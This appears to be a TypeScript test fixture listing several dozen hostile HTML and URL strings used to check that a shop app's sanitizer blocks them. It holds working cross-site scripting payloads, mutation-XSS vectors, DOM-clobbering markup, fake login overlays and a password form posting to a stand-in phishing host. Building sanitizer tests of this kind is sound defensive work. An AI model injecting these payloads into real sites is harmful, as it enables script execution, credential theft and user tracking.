// Hostile texts a shop server (or someone who got text into it) could send. Each is put into
// every text field of an answer. Payloads that ran would show a dialog saying "XSS"; addresses
// that must never be fetched lie on evil.test, pages to be lured to on phish.test. Elements
// meant to draw over the app carry the class "atk", which the sanitizer keeps.

export const EXECUTION_MARK = 'XSS';

/**
 * Each row is a name for the case and the exact text put into the answers. The texts are template
 * literals, so a doubled backslash reaches the page as a single one, while an entity such as
 * &#x09; stays as written and becomes a tab only when HTML is parsed. Texts that must draw
 * something use img/logo.png, a picture of the app itself, so that no foreign address is needed
 * for it. The last three rows hold no markup: two are bare addresses and one is 5000 letters
 * without a break, which tests layout rather than parsing.
 */
export const attackCorpus: ReadonlyArray<readonly [name: string, text: string]> = [
  ['script tag', `<script>alert('XSS')</script>`],
  ['image error handler', `<img src="x" onerror="alert('XSS')">`],
  ['svg load handler', `<svg onload="alert('XSS')"></svg>`],
  ['toggle handler', `<details open ontoggle="alert('XSS')"><summary>x</summary></details>`],
  ['focus handler', `<input autofocus onfocus="alert('XSS')">`],
  ['javascript: link', `<a href="javascript:alert('XSS')">Klik promo</a>`],
  ['javascript: link with a tab', `<a href="jav&#x09;ascript:alert('XSS')">Klik</a>`],
  ['javascript: link behind blanks', `<a href="  javascript:alert('XSS')">Klik</a>`],
  ['data: link', `<a href="data:text/html,<script>alert('XSS')</script>">Klik</a>`],
  ['intent: link', `<a href="intent://scan/#Intent;scheme=zxing;package=id.evil;end">Pindai</a>`],
  ['link to another host without a scheme', `<a href="//phish.test/login">Masuk</a>`],
  ['link to another host through a backslash', `<a href="/\\phish.test/login">Masuk</a>`],
  ['link to a path of this host', `<a href="/outbox">Kotak masuk</a>`],
  [
    'link to another site, opening over the page',
    `<a href="https://phish.test/promo" target="_top">Promo</a>`,
  ],
  [
    'transparent image map over the page',
    `<img class="atk" src="img/logo.png" usemap="#m" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0.01;z-index:2147483647"><map name="m"><area shape="rect" coords="0,0,5000,5000" href="https://phish.test/map"></map>`,
  ],
  [
    'svg link to javascript:',
    `<svg width="60" height="20"><a href="javascript:alert('XSS')"><text x="0" y="15">svg</text></a></svg>`,
  ],
  [
    'svg animation that writes a link',
    `<svg width="60" height="20"><a><animate attributeName="href" values="javascript:alert('XSS')"/><text x="0" y="15">anim</text></a></svg>`,
  ],
  ['svg use from another host', `<svg><use href="//evil.test/sprite.svg#x"></use></svg>`],
  [
    'math and table mutation',
    `<math><mtext><table><mglyph><style><img src=x onerror="alert('XSS')"></style></mglyph></table></mtext></math>`,
  ],
  ['svg and style mutation', `<svg></p><style><a id="</style><img src=1 onerror=alert('XSS')>">`],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=alert('XSS')>"></noscript>`],
  ['frame with its own document', `<iframe srcdoc="<script>parent.alert('XSS')</script>"></iframe>`],
  ['base address', `<base href="https://phish.test/">`],
  [
    'login form to another host',
    `<form action="https://phish.test/steal"><input name="password" type="password" placeholder="Kata sandi"><button>Masuk ulang</button></form>`,
  ],
  ['button that submits elsewhere', `<button formaction="https://phish.test/">Masuk</button>`],
  ['style block', `<style>body{display:none}#content{display:none}</style>`],
  ['refresh to another page', `<meta http-equiv="refresh" content="0;url=https://phish.test/">`],
  ['stylesheet from another host', `<link rel="stylesheet" href="https://evil.test/x.css">`],
  ['attribute breakout with double quotes', `"><img src=x onerror="alert('XSS')">`],
  ['attribute breakout with single quotes', `'><svg onload=alert('XSS')>`],
  ['element breakout', `</textarea></title></style><script>alert('XSS')</script>`],
  [
    'ids of the page',
    `<b id="content">ticker</b><div id="dialog-content"></div><img id="back-button" src="img/logo.png">`,
  ],
  [
    'more ids of the page',
    `<div id="header-bar"></div><span id="cart-badge">99</span><div id="side-menu"></div><div id="dialog"></div><input id="keyword">`,
  ],
  [
    'names of the document',
    `<img name="getElementById" src="img/logo.png"><img name="cookie" src="img/logo.png">`,
  ],
  [
    'fixed overlay with a fake login',
    `<div class="atk" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647;background:#fff"><p>Sesi berakhir</p><a href="https://phish.test/relogin" style="display:block;height:100vh">Masuk ulang</a></div>`,
  ],
  [
    'shifted and enlarged blocks',
    `<div class="atk" style="position:absolute;top:-400px;left:0;width:390px;height:900px;background:red">a</div><div class="atk" style="transform:translateY(-300px) scale(5)">b</div><div class="atk" style="margin-top:-600px;height:1400px;background:#fff">c</div>`,
  ],
  [
    'fetching styles',
    `<p style="background:url(https://evil.test/track.png)">a</p><p style="background-image:image-set('https://evil.test/b.png' 1x)">b</p><p style="cursor:url(https://evil.test/c.cur),auto">c</p>`,
  ],
  ['picture set from another host', `<img srcset="https://evil.test/s.png 1x" src="img/logo.png">`],
  ['plugins', `<object data="https://evil.test/o.swf"></object><embed src="https://evil.test/e.swf">`],
  ['video poster from another host', `<video poster="//evil.test/p.png"></video>`],
  ['link that pings', `<a href="#x" ping="https://evil.test/ping">p</a>`],
  ['plain javascript: address', `javascript:alert('XSS')`],
  ['plain address of another site', 'https://phish.test/plain'],
  ['very long text', 'A'.repeat(5000)],
];
